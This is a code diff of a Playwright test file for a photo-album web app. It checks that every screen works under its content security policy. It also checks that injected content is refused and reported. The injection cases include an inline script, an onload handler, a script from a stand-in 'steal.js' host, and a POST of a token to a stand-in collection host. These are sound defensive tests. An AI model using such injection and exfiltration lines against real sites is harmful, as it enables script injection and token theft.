@@ -1,12 +1,9 @@
 import type { Locator, Page } from '@playwright/test';
-import { expect, signIn, test, waitUntilIdle } from './fixtures';
-import {
-  draftsBanner,
-  galleryFiles,
-  pickFromGallery,
-  saveButton,
-  sceneTiles,
-} from './fixtures/session-steps';
+import { expect, loginForm, screenTitle, signIn, tabBar, test, waitUntilIdle, words } from './fixtures';
+import { albumRows } from './fixtures/album-steps';
+import * as session from './fixtures/session-steps';
+
+const { SESSION, UPLOAD, DOWNLOAD, NEW_WORDS } = words.en;
 
 // The app runs under a content security policy (a meta tag in index.html, and the same rules as a
 // header from the demo server). Every screen must work under it, and what it refuses must be
@@ -43,9 +40,8 @@ async function watchViolations(page: Page): Promise<{ console: string[] }> {
 
 const violations = (page: Page) => page.evaluate(() => window.policyViolations ?? []);
 
-/** Every picture in `scope` has arrived and been decoded. */
-async function expectPicturesShown(scope: Locator) {
-  const pictures = scope.locator('img');
+/** Every one of `pictures` has arrived and been decoded. */
+async function expectPicturesShown(pictures: Locator) {
   await expect(pictures.first()).toBeVisible();
   await expect
     .poll(() =>
@@ -58,8 +54,15 @@ async function expectPicturesShown(scope: Locator) {
     .toBe(true);
 }
 
-async function openTab(page: Page, tab: 'session' | 'upload' | 'download' | 'account') {
-  await page.locator(`#js-tabs ion-tab-button[tab="${tab}"]`).click();
+const TABS = {
+  session: SESSION.TITLE,
+  upload: UPLOAD.TITLE,
+  download: DOWNLOAD.TITLE,
+  account: NEW_WORDS.ACCOUNT,
+};
+
+async function openTab(page: Page, tab: keyof typeof TABS) {
+  await tabBar(page).getByRole('tab', { name: TABS[tab] }).click();
   await expect(page).toHaveURL(new RegExp(`/tabs/${tab}$`));
   await waitUntilIdle(page);
 }
@@ -79,60 +82,62 @@ test('every screen works under the policy and nothing is refused', async ({ page
   await signIn(page, 'gb');
 
   // Session: the camera overlay with its live picture and the shot under review, a gallery pick, a draft.
-  await sceneTiles(page).nth(0).locator('ion-button').click();
-  const overlay = page.locator('app-sd-camera-preview');
-  await page.waitForFunction(() => {
-    const video = document.querySelector('video');
-    return !!video && video.videoWidth > 0 && !video.paused;
-  });
-  await expectPicturesShown(overlay.locator('.silhouette').locator('..'));
-  await overlay.getByRole('button', { name: 'Take picture' }).click();
-  await expectPicturesShown(overlay.locator('img.picture').locator('..'));
-  await overlay.getByRole('button', { name: 'Yes' }).click();
+  const firstTile = session.sceneTiles(page).nth(0);
+  await firstTile.getByRole('button', { name: SESSION.TAKE_PHOTO }).click();
+  const overlay = session.cameraOverlay(page);
+  await session.cameraRunning(page);
+  // The scene's outline and the shot under review are pictures without a text alternative.
+  await expectPicturesShown(overlay.locator('.silhouette').locator('..').locator('img'));
+  await overlay.getByRole('button', { name: SESSION.TAKE_PICTURE }).click();
+  await expectPicturesShown(overlay.locator('img.picture').locator('..').locator('img'));
+  await overlay.getByRole('button', { name: SESSION.YES }).click();
   await expect(overlay).toHaveCount(0);
-  await expect(sceneTiles(page).nth(0)).toContainText('Done');
-  await pickFromGallery(page, galleryFiles('front.jpg'));
-  await saveButton(page).click();
-  await expect(draftsBanner(page)).toContainText('Unfinished drafts (1)');
-  await draftsBanner(page).click();
-  await expect(page.locator('app-drafts app-draft')).toHaveCount(1);
+  await expect(firstTile).toContainText(SESSION.DONE);
+  await session.pickFromGallery(page, session.galleryFiles('front.jpg'));
+  await session.saveButton(page).click();
+  await expect(session.draftsBanner(page)).toContainText('Unfinished drafts (1)');
+  await session.draftsBanner(page).click();
+  await expect(page.getByRole('button', { name: 'Discard' })).toHaveCount(1);
 
   // Uploaded albums and the review of one, with the backend's pictures.
   await openTab(page, 'upload');
-  const uploaded = page.locator('app-uploaded-albums');
-  await expect(uploaded.locator('.album-row').first()).toBeVisible();
-  await uploaded.locator('.album-row').first().click();
+  const uploaded = albumRows(page.locator('app-uploaded-albums'));
+  await expect(uploaded.first()).toBeVisible();
+  await uploaded.first().click();
   await expect(page).toHaveURL(/\/tabs\/upload\/\d+$/);
   await waitUntilIdle(page);
-  await expectPicturesShown(page.locator('app-album-review .original-image'));
+  // The review's pictures have no text alternative.
+  await expectPicturesShown(page.locator('app-album-review .original-image img'));
 
   // Downloads: the list, one album's modified images, the archive.
   await openTab(page, 'download');
   const downloads = page.locator('app-download-albums');
-  await expect(downloads.locator('.album-row').first()).toBeVisible();
-  await downloads.locator('.album-row').first().click();
+  await expect(albumRows(downloads).first()).toBeVisible();
+  await albumRows(downloads).first().click();
   await expect(page).toHaveURL(/\/tabs\/download\/\d+$/);
   await waitUntilIdle(page);
-  await expectPicturesShown(page.locator('app-album-download'));
+  await expectPicturesShown(page.locator('app-album-download img'));
   await openTab(page, 'download');
-  await downloads.locator('.archive-button').click();
+  await downloads.getByRole('button', { name: DOWNLOAD.ARCHIVE_BUTTON }).click();
   await expect(page).toHaveURL(/\/tabs\/download\/archive$/);
-  await expect(page.locator('app-archive ion-title')).toHaveText('ARCHIVE');
+  await expect(screenTitle(page, 'ARCHIVE')).toBeVisible();
 
   // Account with statistics, settings, language, privacy.
   await openTab(page, 'account');
-  await expect(page.locator('app-account [data-field="first_name"]')).toContainText('Emma');
-  await expectPicturesShown(page.locator('app-account .layout-image').locator('..'));
-  await page.locator('app-account ion-button.settings-button').click();
+  await expect(page.locator('app-account').getByText('Emma', { exact: true })).toBeVisible();
+  await expectPicturesShown(page.getByRole('img', { name: NEW_WORDS.LAYOUT }));
+  await page.getByRole('button', { name: words.en.SETTINGS.TITLE }).click();
   await expect(page).toHaveURL(/\/settings$/);
-  await page.locator('app-settings ion-item.change-language').click();
-  await expect(page.locator('app-language ion-item')).toHaveCount(5);
+  await page.getByRole('button', { name: words.en.SETTINGS.CHANGE_LANGUAGE }).click();
+  await expect(page.locator('app-language').getByRole('listitem')).toHaveCount(5);
   await page.goBack();
   await expect(page).toHaveURL(/\/settings$/);
-  await page.locator('app-settings ion-item.privacy').click();
+  await page.getByRole('button', { name: words.en.PRIVACY_POLICY.TITLE }).click();
   await expect(page).toHaveURL(/\/tabs\/privacy$/);
-  await expect(page.locator('app-privacy-policy .policy')).toBeVisible();
-  await expectPicturesShown(page.locator('app-privacy-policy app-sd-settings'));
+  const privacy = page.locator('app-privacy-policy');
+  await expect(privacy.getByText(words.en.PRIVACY_POLICY.SUBTITLE)).toBeVisible();
+  // The title bar's logo.
+  await expectPicturesShown(privacy.getByRole('banner').locator('img'));
 
   // The page was styled by its stylesheet, not left bare.
   const primary = await page.evaluate(() =>
@@ -144,54 +149,60 @@ test('every screen works under the policy and nothing is refused', async ({ page
   expect(watched.console).toEqual([]);
 });
 
-const injections: [string, string, (page: Page) => Promise<void>][] = [
-  [
-    'an inline script',
-    'script-src-elem',
-    (page) =>
-      page.evaluate(() => {
-        const script = document.createElement('script');
-        script.textContent = "(window.injectedRan ??= []).push('inline script')";
-        document.body.append(script);
-      }),
-  ],
-  [
-    'an event handler attribute',
-    'script-src-attr',
-    (page) =>
-      page.evaluate(() => {
-        const holder = document.createElement('div');
-        holder.innerHTML = `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="(window.injectedRan ??= []).push('handler')">`;
-        document.body.append(holder);
-      }),
-  ],
-  [
-    'a script from another origin',
-    'script-src-elem',
-    (page) =>
-      page.evaluate(() => {
-        const script = document.createElement('script');
-        script.src = 'https://scripts.elsewhere.example/steal.js';
-        document.body.append(script);
-      }),
-  ],
-  [
-    'a call to another origin',
-    'connect-src',
-    (page) =>
-      page.evaluate(() => {
-        fetch('https://collect.elsewhere.example/', { method: 'POST', body: 'token' }).catch(() => undefined);
-      }),
-  ],
+interface Injection {
+  what: string;
+  directive: string;
+  /** A script element with this text or from this address. */
+  script?: { text?: string; src?: string };
+  /** Markup put into the page. */
+  html?: string;
+  /** An address the page posts to. */
+  post?: string;
+}
+
+const injections: Injection[] = [
+  {
+    what: 'an inline script',
+    directive: 'script-src-elem',
+    script: { text: "(window.injectedRan ??= []).push('inline script')" },
+  },
+  {
+    what: 'an event handler attribute',
+    directive: 'script-src-attr',
+    html: `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="(window.injectedRan ??= []).push('handler')">`,
+  },
+  {
+    what: 'a script from another origin',
+    directive: 'script-src-elem',
+    script: { src: 'https://scripts.elsewhere.example/steal.js' },
+  },
+  { what: 'a call to another origin', directive: 'connect-src', post: 'https://collect.elsewhere.example/' },
 ];
 
-for (const [what, directive, inject] of injections) {
+/** Does in the page what an attacker's injected content would do. */
+function inject({ script, html, post }: Injection) {
+  if (script) {
+    const element = document.createElement('script');
+    if (script.text) element.textContent = script.text;
+    if (script.src) element.src = script.src;
+    document.body.append(element);
+  }
+  if (html) {
+    const holder = document.createElement('div');
+    holder.innerHTML = html;
+    document.body.append(holder);
+  }
+  if (post) fetch(post, { method: 'POST', body: 'token' }).catch(() => undefined);
+}
+
+for (const injection of injections) {
+  const { what, directive } = injection;
   test(`${what} is refused and reported`, async ({ page }) => {
     const watched = await watchViolations(page);
     await page.goto('/login');
-    await expect(page.locator('#login-submit')).toBeVisible();
+    await expect(loginForm(page).submit).toBeVisible();
 
-    await inject(page);
+    await page.evaluate(inject, injection);
     await expect.poll(() => violations(page)).toContainEqual(expect.objectContaining({ directive }));
     await expect.poll(() => watched.console.length).toBeGreaterThan(0);
     expect(await page.evaluate(() => window.injectedRan ?? [])).toEqual([]);
